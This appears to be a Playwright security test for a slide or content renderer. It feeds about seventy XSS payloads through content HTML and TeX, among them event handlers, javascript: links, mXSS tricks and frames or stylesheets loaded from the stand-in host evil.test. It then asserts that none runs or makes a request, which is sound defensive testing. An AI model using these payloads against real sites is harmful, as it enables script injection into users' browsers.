// Script injection through content HTML and TeX, rendered in real Chromium: nothing of it runs,
// and no request leaves for an address the content named other than its pictures.
import { expect, HARNESS, openHarness, type Page, showContent, test } from './fixtures';
import { placeholderPicture } from '../../dev-api/png';

/**
 * Sets a flag on the top window, so that a payload running inside a same-origin frame is seen too.
 * It contains no quotes or spaces and so fits quoted and unquoted attributes alike.
 */
const RUN = 'top.__pwned=1';
/**
 * A picture that carries both an event handler and a script element, encoded so it can be placed
 * in a data: address.
 */
const SVG_SCRIPT = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"><script>${RUN}</script></svg>`).toString('base64');

// Content as an author (or an attacker with an author's access) could write it.
const HTML_PAYLOADS: [string, string][] = [
  ['script element', `<script>${RUN}</script>`],
  ['script from elsewhere', '<SCRIPT SRC=http://evil.test/x.js></SCRIPT>'],
  ['img onerror', `<img src=x onerror="${RUN}">`],
  ['img onload', `<img src="http://pictures.test/w_10/a.png" onload="${RUN}">`],
  ['img javascript: src', `<img src="javascript:${RUN}">`],
  ['svg onload', `<svg onload="${RUN}"></svg>`],
  ['svg script', `<svg><script>${RUN}</script></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`],
  ['svg link', `<svg><a xlink:href="javascript:${RUN}"><text y="20">tap</text></a></svg>`],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`],
  ['svg image from elsewhere', '<svg><image href="http://evil.test/i.png"/></svg>'],
  ['math mXSS', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`],
  ['math href', `<math href="javascript:${RUN}">tap</math>`],
  ['iframe javascript:', `<iframe src="javascript:${RUN}"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`],
  ['iframe from elsewhere', '<iframe src="http://evil.test/frame"></iframe>'],
  ['object', '<object data="http://evil.test/x.swf"></object>'],
  ['object data: html', `<object type="text/html" data="data:text/html,<script>parent.__pwned=1</script>"></object>`],
  ['embed', '<embed src="http://evil.test/x.swf">'],
  ['link javascript:', `<a href="javascript:${RUN}">tap me</a>`],
  ['link mixed case', `<a href="JaVaScRiPt:${RUN}">tap me</a>`],
  ['link entity-encoded', `<a href="&#106;avascript:${RUN}">tap me</a>`],
  ['link elsewhere', '<a href="http://evil.test/page">leave</a>'],
  ['link onclick', `<a href="#" onclick="${RUN}">tap me</a>`],
  ['event attributes', `<p onmouseover="${RUN}" onclick="${RUN}">hover and tap</p>`],
  ['div onclick', `<div id="x" onclick="${RUN}"><p>tap</p></div>`],
  ['body onload', `<body onload="${RUN}">x</body>`],
  ['frameset onload', `<frameset onload="${RUN}">`],
  ['style url', '<div style="background:url(http://evil.test/bg.png)">styled</div>'],
  ['style expression', `<div style="width: expression(${RUN})">old style</div>`],
  ['style element', "<style>@import 'http://evil.test/a.css'; body{background:url(http://evil.test/b.png)}</style>"],
  ['stylesheet link', '<link rel="stylesheet" href="http://evil.test/a.css">'],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['base', '<base href="http://evil.test/"><img src="pic.png">'],
  ['form action', `<form action="javascript:${RUN}"><button>go</button></form>`],
  ['input autofocus', `<input autofocus onfocus="${RUN}">`],
  ['details ontoggle', `<details open ontoggle="${RUN}">x</details>`],
  ['video poster', `<video poster="http://evil.test/p.png"><source onerror="${RUN}"></video>`],
  ['audio onerror', `<audio src=x onerror="${RUN}"></audio>`],
  ['marquee onstart', `<marquee onstart="${RUN}">m</marquee>`],
  ['template', `<template><script>${RUN}</script></template>`],
  ['noscript title', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['pre with markup', `<pre><script>${RUN}</script><img src=x onerror=${RUN}></pre>`],
  ['xmp', `<xmp><script>${RUN}</script></xmp>`],
  ['split script tag', `<scr<script>ipt>${RUN}</script>`],
  ['broken attribute quotes', `<img """><script>${RUN}</script>">`],
  ['double opening bracket', `<<img src=x onerror=${RUN}>`],
  ['unclosed tags', `<p><b><i><img src=x onerror=${RUN} <p>`],
  ['table background', '<table background="http://evil.test/t.png"><tr><td background="http://evil.test/c.png">cell</td></tr></table>'],
  ['embedded svg picture', `<img src="data:image/svg+xml;base64,${SVG_SCRIPT}">`],
  ['picture address that is no address', '<img src="http://[::1"><img src="">'],
  ['data html as a picture', `<img src="data:text/html,<script>${RUN}</script>">`],
  ['maths then an event attribute', `<span class="math-tex">\\(x\\)</span><img src=x onerror=${RUN}>`],
];

// TeX inside text runs; entities as content HTML carries them.
const TEX_PAYLOADS: [string, string][] = [
  ['\\href javascript:', `<p>\\(\\href{javascript:${RUN}}{tap}\\)</p>`],
  ['\\url javascript:', `<p>\\(\\url{javascript:${RUN}}\\)</p>`],
  ['\\href elsewhere', '<p>\\(\\href{http://evil.test/x}{leave}\\)</p>'],
  ['\\htmlClass breaking out', `<p>\\(\\htmlClass{x" onmouseover="${RUN}}{y}\\)</p>`],
  ['\\htmlId and \\htmlStyle', '<p>\\(\\htmlId{x}{y}\\htmlStyle{background:url(http://evil.test/s.png)}{z}\\)</p>'],
  ['\\htmlData', `<p>\\(\\htmlData{onclick=${RUN}}{x}\\)</p>`],
  ['\\includegraphics', '<p>\\(\\includegraphics[height=1em]{http://evil.test/g.png}\\)</p>'],
  ['markup in \\text', `<p>\\(\\text{&lt;img src=x onerror=${RUN}&gt;}\\)</p>`],
  ['closing the page div', `<p>&lt;/div&gt;&lt;script&gt;${RUN}&lt;/script&gt; \\(x\\)</p>`],
  ['markup between formulas', `<p>\\(x\\) &lt;img src=x onerror=${RUN}&gt; \\(y\\)</p>`],
  ['macro defining a link', `<p>\\(\\def\\a{\\href{javascript:${RUN}}{a}}\\a\\)</p>`],
  ['\\color breaking out', `<p>\\(\\color{red" onload="${RUN}}{x}\\)</p>`],
  ['\\verb with markup', `<p>\\(\\verb|&lt;script&gt;${RUN}&lt;/script&gt;|\\)</p>`],
  ['\\operatorname with markup', `<p>\\(\\operatorname{&lt;svg onload=${RUN}&gt;}\\)</p>`],
  ['\\mathrm closing a span', `<p>\\(\\mathrm{&lt;/span&gt;&lt;img src=x onerror=${RUN}&gt;}\\)</p>`],
  ['other typesetters\' \\style and \\class', '<p>\\(\\style{background:url(http://evil.test/m)}{y}\\class{a}{b}\\)</p>'],
  ['\\href inside \\raisebox', `<p>\\(\\raisebox{1em}{\\href{javascript:${RUN}}{x}}\\)</p>`],
  ['\\textcolor with a url', `<p>\\(\\textcolor{url(javascript:${RUN})}{x}\\)</p>`],
  ['unclosed formula with markup', `<p>\\(\\frac{1}{&lt;script&gt;${RUN}&lt;/script&gt;</p>`],
  ['formula in an attribute-laden span', `<p><span onclick="${RUN}" class="math-tex">\\(a^2\\)</span></p>`],
];

/**
 * What the page has recorded so far. The flag stays undefined until something runs: RUN makes it
 * 1, and a replaced dialog function stores its own name.
 */
interface Hooks {
  pwned: unknown;
  violations: string[];
}

/**
 * Reads the flag and the reports without clearing them. It relies on the init script having
 * created the list, since spreading an undefined value would throw.
 */
async function hooks(page: Page): Promise<Hooks> {
  return page.evaluate(() => {
    const w = window as unknown as { __pwned?: unknown; __violations: string[] };
    return { pwned: w.__pwned, violations: [...w.__violations] };
  });
}

/** What a page-level check finds that should never be there after rendering content. */
function leftovers(page: Page) {
  return page.evaluate(() => {
    const found: string[] = [];
    const roots: (Document | ShadowRoot)[] = [document];
    // Selectors do not cross into shadow trees, so each open shadow root found in the document is
    // searched as a root of its own. The document stays first in the list, which the slice further
    // down depends on.
    for (const el of document.querySelectorAll('*')) if (el.shadowRoot) roots.push(el.shadowRoot);
    for (const root of roots) {
      for (const el of root.querySelectorAll('*')) {
        for (const attr of el.attributes) {
          // Looks at attribute names and not at a list of known events, so any handler attribute
          // counts, on the app's own elements as well as on content.
          if (attr.name.startsWith('on')) found.push(`${el.localName}[${attr.name}]`);
          // Ignores case and leading whitespace, so an address written as JaVaScRiPt: is found in
          // whatever attribute it ends up in.
          if (/^\s*javascript:/i.test(attr.value)) found.push(`${el.localName}[${attr.name}=javascript:]`);
        }
      }
    }
    const content = document.getElementById('root')!;
    // Elements that content must not bring into the page at all. The query stops at shadow roots,
    // so the svg and math inside an equation's shadow tree are not counted here.
    for (const el of content.querySelectorAll('script, iframe, object, embed, frame, base, meta, link, form, input, style, svg, math, a, video, audio')) {
      // Our own drawings: the loading spinner and the broken-picture mark.
      if (el.localName === 'svg' && (el.getAttribute('role') === 'progressbar' || el.hasAttribute('data-broken-picture'))) continue;
      found.push(`content ${el.localName}`);
    }
    // Skips the document and checks only the shadow trees. Here svg and math are allowed, but
    // links, pictures, styles and elements that can point to another address are not.
    for (const root of roots.slice(1))
      for (const el of root.querySelectorAll('script, iframe, object, embed, a, img, style, link, image, use, foreignObject'))
        found.push(`equation ${el.localName}`);
    return found;
  });
}

test.describe('content cannot run script', () => {
  let evilRequests: string[];
  let dialogs: string[];
  let pageErrors: string[];

  // The listeners, routes and init script must all be set before the harness opens: the header
  // comes with the page itself, and the init script only affects documents loaded after it is
  // added.
  test.beforeEach(async ({ page, context }) => {
    evilRequests = [];
    dialogs = [];
    pageErrors = [];
    page.on('pageerror', (e) => pageErrors.push(e.message));
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      // Once a dialog listener is attached, Playwright leaves the dialog open until the listener
      // answers it, and an open dialog would hold up the page.
      void d.dismiss();
    });
    page.on('request', (r) => {
      // The event fires when a request is issued, so an address is recorded even though the route
      // below aborts the request. Matching the end of the host name covers subdomains too.
      if (new URL(r.url()).hostname.endsWith('evil.test')) evilRequests.push(r.url());
    });
    const png = placeholderPicture('p', 10, 10);
    // Allows any origin to read the picture, so a request made in CORS mode succeeds as well as a
    // plain one.
    await context.route('http://pictures.test/**', (route) =>
      route.fulfill({ status: 200, contentType: 'image/png', headers: { 'access-control-allow-origin': '*' }, body: png }),
    );
    await context.route('http://evil.test/**', (route) => route.abort());
    // Reports every script element, frame, plug-in or form submission the page would run that is
    // not the app's own, without blocking it, so a payload that runs is caught both by what it
    // does and by the report. (Chromium also reports inline handlers and base elements when it
    // merely parses them into an inert document, so those two directives tell nothing here;
    // handlers are caught by what they do.)
    await context.route(`**${HARNESS}`, async (route) => {
      // Fetches the real page and passes it on with one header added. The original headers are
      // spread first, so the added one wins if the names coincide.
      const response = await route.fetch();
      await route.fulfill({
        response,
        headers: {
          ...response.headers(),
          'content-security-policy-report-only': "script-src-elem 'self'; object-src 'none'; frame-src 'none'; form-action 'none'",
        },
      });
    });
    // Runs before a document's own scripts, so the list and its listener exist before the first
    // report can arrive.
    await context.addInitScript(() => {
      const w = window as unknown as { __violations: string[]; __pwned?: unknown };
      w.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) => w.__violations.push(`${e.violatedDirective} ${e.blockedURI}`));
      // Replaces the dialog functions so that a call leaves its name in the flag, where the same
      // check that catches RUN finds it, and no dialog opens.
      for (const name of ['alert', 'confirm', 'prompt'] as const) {
        (window as unknown as Record<string, unknown>)[name] = () => {
          w.__pwned = name;
        };
      }
    });
    await openHarness(page);
  });

  // Shows that the detection works: a handler that really runs sets the flag, and a frame produces
  // a report. Without this, the empty results the other tests expect could also come from hooks
  // that record nothing.
  test('the hooks see a script that does run', async ({ page }) => {
    await page.evaluate((run) => {
      const div = document.createElement('div');
      // The address x does not lead to a picture, so loading fails and the handler runs. That
      // happens later than this call, hence the polling below.
      div.innerHTML = `<img src="x" onerror="${run}">`;
      document.body.append(div);
    }, RUN);
    await expect.poll(async () => (await hooks(page)).pwned).toBe(1);
    await page.evaluate(() => {
      const frame = document.createElement('iframe');
      frame.src = 'http://evil.test/frame';
      document.body.append(frame);
    });
    await expect.poll(async () => (await hooks(page)).violations.join(' ')).toContain('frame-src');
  });

  test(`${HTML_PAYLOADS.length + TEX_PAYLOADS.length} payloads in content HTML and TeX: none runs, none reaches elsewhere`, async ({ page }) => {
    test.setTimeout(120_000);
    const harness = page.url();
    for (const [name, html] of [...HTML_PAYLOADS, ...TEX_PAYLOADS]) {
      await showContent(page, { data: html });
      // Taps on whatever shows, links included: a link takes the tap and goes nowhere.
      for (const el of await page.locator('#root span, #root div').all()) {
        // Clicks near the corner without Playwright's usual readiness checks. A failed click is
        // ignored, because the test is about what a tap sets off and not about whether each
        // element accepts one.
        if (await el.isVisible()) await el.click({ position: { x: 1, y: 1 }, force: true, timeout: 1000 }).catch(() => undefined);
      }
      await page.mouse.move(5, 5);
      // Leaves time for handlers that run late, such as those waiting for a picture to fail,
      // before the results are read.
      await page.waitForTimeout(50);
      const seen = await hooks(page);
      // Soft checks note a failure and carry on, so one run names every payload that fails and in
      // which way.
      expect.soft(seen.pwned, `${name}: ran`).toBeUndefined();
      expect.soft(seen.violations, `${name}: script reported`).toEqual([]);
      expect.soft(await leftovers(page), `${name}: left in the page`).toEqual([]);
      expect.soft(page.url(), `${name}: navigated`).toBe(harness);
    }
    // These lists gather over the whole run and are checked once at the end, so a failure here
    // shows the address or message but not the payload's name.
    expect(dialogs).toEqual([]);
    expect(evilRequests).toEqual([]);
    expect(pageErrors).toEqual([]);
  });
  test('the same payloads far down a long slide, each in a later piece of its own: none runs, none reaches elsewhere', async ({ page }) => {
    test.setTimeout(120_000);
    const harness = page.url();
    // A paragraph past a piece's 20,000 characters ends the piece it is in.
    const filler = `<p>${'filler '.repeat(2900)}</p>`;
    const all = [...HTML_PAYLOADS, ...TEX_PAYLOADS].map(([, html]) => html);
    // Payloads that leave an element open (it would hold every piece after) go last.
    const closed = await page.evaluate(
      (list) =>
        list.map((html) => {
          // Parses each payload with a marker paragraph behind it. If the marker ends up as the
          // body's last child with only its own text, the payload closed everything it opened. The
          // frameset payload leaves no last child, and instanceof then gives false for null.
          const last = new DOMParser().parseFromString(`${html}<p>end</p>`, 'text/html').body.lastChild;
          return last instanceof HTMLParagraphElement && last.textContent === 'end';
        }),
      all,
    );
    // Splits the list in two without changing the order inside either half, then adds the filler
    // to every payload.
    const payloads = [...all.filter((_, i) => closed[i]), ...all.filter((_, i) => !closed[i])].map((html) => html + filler);
    // The leading filler keeps even the first payload out of the first piece.
    await showContent(page, { data: filler + payloads.join('\n') });
    // Mounted once the pieces stop coming (an unclosed payload may hold the ones after it).
    let count = -1;
    // Compares counts taken half a second apart and ends when two in a row agree: 12, 30, 30 stops
    // after the second 30. Starting from -1 makes the loop run at least once.
    for (let now = 0; now !== count; await page.waitForTimeout(500)) {
      count = now;
      now = await page.locator('[data-piece]').count();
    }
    // Most pieces are built without React (its elements carry its own keys), the rest through it.
    const built = await page.evaluate(() =>
      Array.from(document.querySelectorAll('[data-piece]'), (p) =>
        p.firstElementChild && Object.keys(p.firstElementChild).some((k) => k.startsWith('__react')) ? 'react' : 'dom',
      ),
    );
    // Both ways of building a piece must have been used, or the checks below would say nothing
    // about one of them. A piece without a child element counts as dom.
    expect(built.filter((b) => b === 'dom').length).toBeGreaterThan(10);
    expect(built).toContain('react');
    // Moves down one screen at a time, so that pieces laid out only near the screen get their
    // turn, and gives up after 100 screens.
    for (let y = 0; y < 100; y++) {
      const end = await page.evaluate(() => {
        window.scrollBy(0, window.innerHeight);
        // The one pixel of tolerance allows for fractional scroll positions, which might otherwise
        // never quite reach the full height.
        return window.scrollY + window.innerHeight >= document.documentElement.scrollHeight - 1;
      });
      // Shifts the pointer a little each round so that hover handlers get an event from whatever
      // has scrolled beneath it. It comes before the break so that the last screen is covered too.
      await page.mouse.move(5 + (y % 50), 5);
      if (end) break;
    }
    await page.waitForTimeout(200);
    // All payloads share one page here, so a failure cannot be tied to a name and ordinary checks
    // replace the soft ones.
    const seen = await hooks(page);
    expect(seen.pwned).toBeUndefined();
    expect(seen.violations).toEqual([]);
    expect(await leftovers(page)).toEqual([]);
    expect(page.url()).toBe(harness);
    expect(dialogs).toEqual([]);
    expect(evilRequests).toEqual([]);
    expect(pageErrors).toEqual([]);
  });
});
